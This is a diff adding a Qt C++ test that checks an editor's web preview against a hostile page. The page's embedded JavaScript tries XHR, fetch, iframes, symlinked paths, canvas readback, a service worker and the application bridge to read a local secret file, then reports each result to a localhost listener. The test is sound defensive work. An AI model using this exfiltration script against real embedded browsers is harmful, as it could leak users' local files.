@@ -1,0 +1,328 @@
+// A hostile page shown in the preview on a real web engine: its script tries every
+// way to read a local file or reach the program and sends what it got to a
+// listener on 127.0.0.1. In the preview and in the visual editor a page's own
+// pictures and style sheet still show.
+
+#include "platform/visual_editor.h"
+
+#include <QBuffer>
+#include <QDir>
+#include <QFile>
+#include <QHash>
+#include <QImage>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QWebEnginePage>
+#include <QWebEngineScript>
+#include <QWebEngineView>
+
+using namespace Tagomat;
+
+namespace {
+
+constexpr int LoadTimeout = 20000;
+const QByteArray Secret = QByteArrayLiteral("TGM-SECRET-4f2a9c");
+// The colour of the page's own picture: read back from a canvas it would be a leak.
+const QColor PictureColour(17, 231, 89);
+
+// Takes the page's reports ("GET /r/<name>?<value>") and serves a picture for the
+// page's web address.
+class Listener : public QTcpServer
+{
+public:
+    Listener()
+    {
+        connect(this, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket* socket = nextPendingConnection())
+                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] { read(socket); });
+        });
+    }
+
+    QByteArray received;
+    QHash<QString, QString> reports;
+    QByteArray picture;
+
+    QString address() const { return QStringLiteral("http://127.0.0.1:%1/").arg(serverPort()); }
+
+private:
+    void read(QTcpSocket* socket)
+    {
+        QByteArray request = socket->property("request").toByteArray() + socket->readAll();
+        socket->setProperty("request", request);
+        received += request;
+        if (!request.contains("\r\n\r\n"))
+            return;
+        const QByteArray target = request.split(' ').value(1);
+        QByteArray body;
+        if (target.startsWith("/r/")) {
+            const QByteArray value = target.mid(3);
+            const int query = value.indexOf('?');
+            reports.insert(
+                QString::fromUtf8(value.left(query)),
+                QUrl::fromPercentEncoding(query < 0 ? QByteArray() : value.mid(query + 1)));
+        } else if (target == "/web.png") {
+            body = picture;
+        }
+        socket->write("HTTP/1.0 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: " +
+                      QByteArray::number(body.size()) + "\r\n\r\n" + body);
+        socket->disconnectFromHost();
+    }
+};
+
+QByteArray png(const QColor& colour)
+{
+    QImage image(4, 4, QImage::Format_RGB32);
+    image.fill(colour);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+// Each attempt ends in a report: "got:<what it read>", "denied:<error>" or "timeout".
+const char* const HostileScript = R"(
+var sink = '%1';
+var secretFile = '%2';
+var TIMEOUT = {};
+function report(name, value) {
+  return fetch(sink + 'r/' + name + '?' + encodeURIComponent(value), {mode: 'no-cors'})
+      .catch(function () {});
+}
+function attempt(name, work) {
+  var timer = new Promise(function (ok) { setTimeout(ok, 4000, TIMEOUT); });
+  return Promise.race([new Promise(function (ok) { ok(work()); }), timer]).then(
+      function (v) { return v === TIMEOUT ? 'timeout' : 'got:' + v; },
+      function (e) { return 'denied:' + (e && e.name ? e.name : e); })
+    .then(function (v) { return report(name, v); });
+}
+function xhr(url) {
+  return new Promise(function (ok, fail) {
+    var r = new XMLHttpRequest();
+    r.open('GET', url);
+    r.onload = function () { ok(r.responseText); };
+    r.onerror = function () { fail('error'); };
+    r.send();
+  });
+}
+function fetchText(url) { return fetch(url).then(function (r) { return r.text(); }); }
+function frameText(url) {
+  return new Promise(function (ok, fail) {
+    var f = document.createElement('iframe');
+    f.onload = function () { try { ok(f.contentDocument.body.innerText); } catch (e) { fail(e); } };
+    f.src = url;
+    document.body.appendChild(f);
+  });
+}
+function canvas() {
+  var c = document.createElement('canvas');
+  c.width = c.height = 4;
+  var g = c.getContext('2d');
+  g.drawImage(document.getElementById('pic'), 0, 0);
+  var p = g.getImageData(0, 0, 1, 1).data;
+  return p[0] + ',' + p[1] + ',' + p[2] + ' ' + c.toDataURL();
+}
+function serviceWorker() {
+  if (!navigator.serviceWorker)
+    throw 'unavailable';
+  return navigator.serviceWorker.register('sw.js').then(function () { return 'registered'; });
+}
+function bridge() {
+  var t = window.qt && qt.webChannelTransport;
+  if (!t)
+    throw 'absent';
+  t.send(JSON.stringify({type: 3, id: 1}));
+  return 'transport';
+}
+window.addEventListener('load', function () {
+  Promise.all([
+    attempt('xhr-parent', function () { return xhr('../secret.txt'); }),
+    attempt('fetch-parent', function () { return fetchText('../secret.txt'); }),
+    attempt('xhr-file', function () { return xhr(secretFile); }),
+    attempt('fetch-file', function () { return fetchText(secretFile); }),
+    attempt('xhr-own-file', function () { return xhr('style.css'); }),
+    attempt('frame-own-file', function () { return frameText('style.css'); }),
+    attempt('xhr-linked-file', function () { return xhr('inside.txt'); }),
+    attempt('xhr-linked-folder', function () { return xhr('up/secret.txt'); }),
+    attempt('fetch-linked-file', function () { return fetchText('inside.txt'); }),
+    attempt('fetch-linked-folder', function () { return fetchText('up/secret.txt'); }),
+    attempt('frame-file', function () { return frameText(secretFile); }),
+    attempt('frame-linked-file', function () { return frameText('inside.txt'); }),
+    attempt('frame-parent', function () { return frameText('../secret.txt'); }),
+    attempt('canvas', canvas),
+    attempt('service-worker', serviceWorker),
+    attempt('bridge', bridge)
+  ]).then(function () { return report('done', ''); })
+    .then(function () { location.href = secretFile; });
+});
+)";
+
+} // namespace
+
+class TestPreviewSecurity : public QObject
+{
+    Q_OBJECT
+
+private:
+    QTemporaryDir m_dir;
+    Listener m_listener;
+    QString m_site;
+    VisualEditor* m_hostile = nullptr;
+
+    QString write(const QString& name, const QByteArray& bytes)
+    {
+        const QString path = m_dir.filePath(name);
+        QFile f(path);
+        if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size())
+            return {};
+        return path;
+    }
+
+    // Runs a script in the world the page's own scripts run in (the control's own
+    // world when the page's scripts are off) and waits for its result.
+    static QVariant runInPage(VisualEditor* editor, const QString& script)
+    {
+        QWebEnginePage* page = editor->findChild<QWebEngineView*>()->page();
+        QVariant result;
+        bool done = false;
+        page->runJavaScript(script,
+                            editor->browseMode() ? QWebEngineScript::MainWorld
+                                                 : QWebEngineScript::ApplicationWorld,
+                            [&](const QVariant& v) {
+                                result = v;
+                                done = true;
+                            });
+        return QTest::qWaitFor([&] { return done; }, 5000) ? result : QVariant();
+    }
+
+    static bool load(VisualEditor* editor, const QString& path)
+    {
+        QSignalSpy loaded(editor, &VisualEditor::loadFinished);
+        editor->show();
+        return editor->loadFile(path, TextEncoding::Utf8) && loaded.wait(LoadTimeout) &&
+               loaded.first().first().toBool();
+    }
+
+private slots:
+    void initTestCase()
+    {
+        QVERIFY(m_dir.isValid());
+        QVERIFY(m_listener.listen(QHostAddress::LocalHost));
+        m_listener.picture = png(Qt::blue);
+        QVERIFY(QDir(m_dir.path()).mkdir(QStringLiteral("site")));
+        m_site = m_dir.filePath(QStringLiteral("site"));
+        const QString secret = write(QStringLiteral("secret.txt"), Secret);
+        QVERIFY(!secret.isEmpty());
+        QVERIFY(!write(QStringLiteral("outside.png"), png(Qt::red)).isEmpty());
+        QVERIFY(QFile::link(secret, m_site + QStringLiteral("/inside.txt")));
+        QVERIFY(QFile::link(m_dir.path(), m_site + QStringLiteral("/up")));
+        QVERIFY(!write(QStringLiteral("site/pic.png"), png(PictureColour)).isEmpty());
+        QVERIFY(
+            !write(QStringLiteral("site/style.css"), "#mark { color: rgb(1, 2, 3) }").isEmpty());
+        QVERIFY(!write(QStringLiteral("site/sw.js"), "self.onfetch = function () {};").isEmpty());
+        const QByteArray head =
+            "<!DOCTYPE html><html><head><link rel=stylesheet href=\"style.css\">"
+            "</head><body><p id=mark>Značka</p><img id=pic src=\"pic.png\">";
+        QVERIFY(!write(QStringLiteral("site/plain.html"),
+                       head + "<img id=web src=\"" + m_listener.address().toUtf8() +
+                           "web.png\"><img id=outside src=\"../outside.png\"></body></html>")
+                     .isEmpty());
+        const QString script =
+            QString::fromLatin1(HostileScript)
+                .arg(m_listener.address(), QUrl::fromLocalFile(secret).toString());
+        const QString hostile =
+            write(QStringLiteral("site/hostile.html"),
+                  head + "<script>" + script.toUtf8() + "</script></body></html>");
+        QVERIFY(!hostile.isEmpty());
+
+        m_hostile = new VisualEditor;
+        m_hostile->resize(600, 400);
+        QVERIFY(load(m_hostile, hostile));
+        QTRY_VERIFY_WITH_TIMEOUT(m_listener.reports.contains(QStringLiteral("done")), LoadTimeout);
+    }
+
+    void cleanupTestCase() { delete m_hostile; }
+
+    void attemptReadsNothing_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("expected");
+        for (const char* name : {"xhr-own-file", "frame-own-file", "xhr-parent", "fetch-parent",
+                                 "xhr-file", "fetch-file", "xhr-linked-file", "xhr-linked-folder",
+                                 "fetch-linked-file", "fetch-linked-folder", "frame-file",
+                                 "frame-linked-file", "frame-parent", "service-worker"})
+            QTest::newRow(name) << QString::fromLatin1(name) << QString();
+        // The program's bridge lives only in the control's own script world.
+        QTest::newRow("bridge") << QStringLiteral("bridge") << QStringLiteral("denied:absent");
+        // The picture is the page's own and it shows, but it cannot be read back.
+        QTest::newRow("canvas") << QStringLiteral("canvas")
+                                << QStringLiteral("denied:SecurityError");
+    }
+
+    void attemptReadsNothing()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, expected);
+        QVERIFY(m_listener.reports.contains(name));
+        const QString report = m_listener.reports.value(name);
+        QVERIFY2(!report.startsWith(QLatin1String("got:")), qPrintable(report));
+        if (!expected.isEmpty())
+            QCOMPARE(report, expected);
+    }
+
+    void listenerGetsNoLocalContent()
+    {
+        QVERIFY(!m_listener.received.contains(Secret));
+        const QString pixel = QStringLiteral("%1,%2,%3")
+                                  .arg(PictureColour.red())
+                                  .arg(PictureColour.green())
+                                  .arg(PictureColour.blue());
+        QVERIFY(!QUrl::fromPercentEncoding(m_listener.received).contains(pixel));
+    }
+
+    // The page's last step sends it to the secret's file address.
+    void fileNavigationIsRefused()
+    {
+        QWebEnginePage* page = m_hostile->findChild<QWebEngineView*>()->page();
+        QVERIFY2(!QTest::qWaitFor([&] { return page->url().isLocalFile(); }, 3000),
+                 qPrintable(page->url().toString()));
+        QVERIFY(!runInPage(m_hostile, QStringLiteral("document.documentElement.outerHTML"))
+                     .toString()
+                     .contains(QString::fromLatin1(Secret)));
+    }
+
+    void ownPictureAndStyleShow_data()
+    {
+        QTest::addColumn<bool>("browse");
+        QTest::newRow("preview") << true;
+        QTest::newRow("visual editor") << false;
+    }
+
+    void ownPictureAndStyleShow()
+    {
+        QFETCH(bool, browse);
+        VisualEditor editor;
+        editor.resize(600, 400);
+        editor.setBrowseMode(browse);
+        QVERIFY(load(&editor, m_site + QStringLiteral("/plain.html")));
+        const auto width = [&](const char* id) {
+            return runInPage(&editor, QStringLiteral("document.getElementById('%1').naturalWidth")
+                                          .arg(QLatin1String(id)))
+                .toInt();
+        };
+        QCOMPARE(width("pic"), 4);
+        QCOMPARE(width("web"), 4);
+        // A picture outside the document's folder tree is not served.
+        QCOMPARE(width("outside"), 0);
+        QCOMPARE(runInPage(&editor, QStringLiteral("getComputedStyle(document.getElementById("
+                                                   "'mark')).color"))
+                     .toString(),
+                 QStringLiteral("rgb(1, 2, 3)"));
+    }
+};
+
+QTEST_MAIN(TestPreviewSecurity)
+#include "tst_preview_security.moc"
